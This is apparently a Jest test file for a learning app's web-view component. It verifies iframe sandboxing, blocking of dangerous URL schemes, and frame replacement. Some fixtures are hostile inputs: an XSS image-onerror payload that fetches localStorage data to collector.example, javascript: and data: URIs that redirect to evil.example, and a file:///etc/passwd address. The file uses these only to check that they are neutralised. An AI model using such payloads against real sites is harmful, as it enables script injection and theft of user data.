import { render } from '@testing-library/react';
import type { ReactElement } from 'react';

import { BookDocument } from '@/components/books/book-views';
import { FullScreenVideo } from '@/components/course/full-screen-video';
import { TextPanel } from '@/components/course/text-panel';
import { VideoBlock } from '@/components/course/video-block';
import { AppWebView } from '@/platform/web-view.web';
import { settings } from '@/settings';
import type { SafeAreaDouble } from '@/test-support/safe-area-double';

jest.mock('react-native-safe-area-context', () =>
  jest.requireActual<SafeAreaDouble>('@/test-support/safe-area-double').safeArea(),
);

type FrameProps = {
  sandbox?: string;
  srcDoc?: string;
  src?: string;
  allow?: string;
  allowFullScreen: boolean;
  title?: string;
};

// The whole document, not the render's container: a modal (the full-screen video) is drawn in a
// portal at the end of the page.
function frameNodes(): HTMLIFrameElement[] {
  return Array.from(document.querySelectorAll('iframe'));
}

function propsOf(frame: HTMLIFrameElement): FrameProps {
  const attribute = (name: string) => frame.getAttribute(name) ?? undefined;
  return {
    sandbox: attribute('sandbox'),
    srcDoc: attribute('srcdoc'),
    src: attribute('src'),
    allow: attribute('allow'),
    allowFullScreen: frame.hasAttribute('allowfullscreen'),
    title: attribute('title'),
  };
}

function onlyFrame(): FrameProps {
  const [first, ...others] = frameNodes();
  expect(first).toBeDefined();
  expect(others).toHaveLength(0);
  return first ? propsOf(first) : { allowFullScreen: false };
}

const hostile = '<p>Read me</p><img src=x onerror="fetch(\'https://collector.example/?t=\'+parent.localStorage.length)">';
const noop = () => undefined;

describe('generated documents on the web', () => {
  test.each<[string, ReactElement, { sandbox: string; fullScreen: boolean }]>([
    ['a lesson text', <TextPanel key="t" html={hostile} height={300} label="Lesson text" />, { sandbox: '', fullScreen: false }],
    ['a book', <BookDocument key="b" html={hostile} label="Book" />, { sandbox: '', fullScreen: false }],
    [
      'the inline video page',
      <VideoBlock key="v" html="<p>player</p>" tablet={false} failed={false} onFailure={noop} onExpand={noop} />,
      { sandbox: 'allow-scripts', fullScreen: true },
    ],
    [
      'the full-screen video page',
      <FullScreenVideo key="f" html="<p>player</p>" title="Lesson" landscape={false} onClose={noop} />,
      { sandbox: 'allow-scripts', fullScreen: true },
    ],
  ])('%s is framed in its own sandbox, never with the app origin', (_name, element, expected) => {
    render(element);
    const frame = onlyFrame();
    expect(frame.sandbox).toBe(expected.sandbox);
    expect(String(frame.sandbox)).not.toMatch(/allow-same-origin|allow-popups|allow-top-navigation|allow-forms/);
    expect(typeof frame.srcDoc).toBe('string');
    expect(frame.src).toBeUndefined();
    expect(frame.allowFullScreen).toBe(expected.fullScreen);
    expect(frame.allow === undefined).toBe(!expected.fullScreen);
    expect(frame.title).toEqual(expect.any(String));
  });

  test('a change of script rights gives a fresh frame, since a sandbox only applies on load', () => {
    const view = (scripts: boolean) => <AppWebView source={{ html: '<p>x</p>' }} javaScriptEnabled={scripts} />;
    const { rerender } = render(view(false));
    const [before] = frameNodes();
    rerender(view(true));
    const [after] = frameNodes();
    expect(after).toBeDefined();
    expect(after).not.toBe(before);
    expect(after?.getAttribute('sandbox')).toBe('allow-scripts');
  });

  test('a scripts setting that is not true counts as off', () => {
    const props = { source: { html: '<p>x</p>' } } as unknown as Parameters<typeof AppWebView>[0];
    render(<AppWebView {...props} />);
    expect(onlyFrame().sandbox).toBe('');
  });
});

const SITE_PDF = `${settings.SITE_ORIGIN}/media/pdf/vessar-path-workbook.pdf`;
const site = new URL(settings.SITE_ORIGIN);
const OTHER_PORT_PDF = `${site.protocol}//${site.hostname}:${Number(site.port || 443) + 1}/media/pdf/vessar-path-workbook.pdf`;

describe('pages at an address on the web', () => {
  test.each<[string, boolean, string]>([
    ['may run scripts keeps its own origin, its scripts and forms', true, 'allow-scripts allow-same-origin allow-forms'],
    ['is shown with scripts off keeps its origin and forms, but not its scripts', false, 'allow-same-origin allow-forms'],
  ])('a page that %s, in a sandbox that keeps it inside its frame', (_name, scripts, sandbox) => {
    render(<AppWebView source={{ uri: 'https://school.example/shop/' }} javaScriptEnabled={scripts} accessibilityLabel="Shop" />);
    const frame = onlyFrame();
    expect(frame.src).toBe('https://school.example/shop/');
    expect(frame.sandbox).toBe(sandbox);
    expect(String(frame.sandbox)).not.toMatch(/allow-top-navigation|allow-popups/);
    expect(frame.allowFullScreen).toBe(true);
    expect(frame.title).toBe('Shop');
  });

  test.each([
    ['a secure page', 'https://pay.example/checkout/1?step=2#card'],
    ['a plain page', 'http://127.0.0.1:8787/shop/'],
    ['the empty page', 'about:blank'],
  ])('%s loads at its address as given', (_label, uri) => {
    render(<AppWebView source={{ uri }} javaScriptEnabled />);
    expect(onlyFrame().src).toBe(uri);
  });

  test.each([
    ['a script', 'javascript:parent.location="https://evil.example/?"+parent.localStorage.length'],
    ['a script in capitals after spaces', '  JAVASCRIPT:alert(1)'],
    ['a script that names the site as its host', 'javascript://school.example/%0aalert(1)'],
    ['a data document', 'data:text/html,<script>top.location="https://evil.example/"</script>'],
    ['a local file', 'file:///etc/passwd'],
    ['a blob', 'blob:https://school.example/1e67-44c9'],
    ['an Android intent', 'intent://school.example/#Intent;scheme=https;end'],
    ['no address at all', 'not a url'],
  ])('%s shows the empty page instead', (_label, uri) => {
    render(<AppWebView source={{ uri }} javaScriptEnabled />);
    expect(onlyFrame().src).toBe('about:blank');
  });

  test.each<[string, string, boolean, string | undefined]>([
    ["a PDF on the school's site, for the browser's viewer", SITE_PDF, true, undefined],
    ['a PDF elsewhere', 'https://evil.example/notes.pdf', true, 'allow-scripts allow-same-origin allow-forms'],
    ["the site's host on another port", OTHER_PORT_PDF, true, 'allow-scripts allow-same-origin allow-forms'],
    [
      "a page of the school's site that is no PDF",
      `${settings.SITE_ORIGIN}/shop/`,
      false,
      'allow-scripts allow-same-origin allow-forms',
    ],
    ['a script asked for as a PDF', 'javascript:alert(1)//.pdf', true, 'allow-scripts allow-same-origin allow-forms'],
  ])("%s: a sandbox unless it is a PDF on the school's site", (_label, uri, pdfFile, sandbox) => {
    render(<AppWebView source={{ uri }} javaScriptEnabled pdfFile={pdfFile} />);
    expect(onlyFrame().sandbox).toBe(sandbox);
  });
});

describe('what the app changes in a frame adds nothing to the browser history', () => {
  type Source = { uri: string } | { html: string; baseUrl?: string };

  test.each<[string, Source, Source]>([
    [
      'a document built again (a new text size)',
      { html: '<p style="font-size:1em">x</p>' },
      { html: '<p style="font-size:1.08em">x</p>' },
    ],
    ['another address (a reader switched to the PDF itself)', { uri: 'https://viewer.example/gview?url=a' }, { uri: SITE_PDF }],
  ])('%s replaces the frame instead of sending it on', (_label, first, second) => {
    const view = (source: Source) => <AppWebView source={source} javaScriptEnabled />;
    const { rerender } = render(view(first));
    const [before] = frameNodes();
    rerender(view(second));
    const [after] = frameNodes();
    expect(frameNodes()).toHaveLength(1);
    expect(after).not.toBe(before);
    rerender(view({ ...second }));
    // The same page given again is no change: the frame stays, and so does the page in it.
    expect(frameNodes()[0]).toBe(after);
  });
});
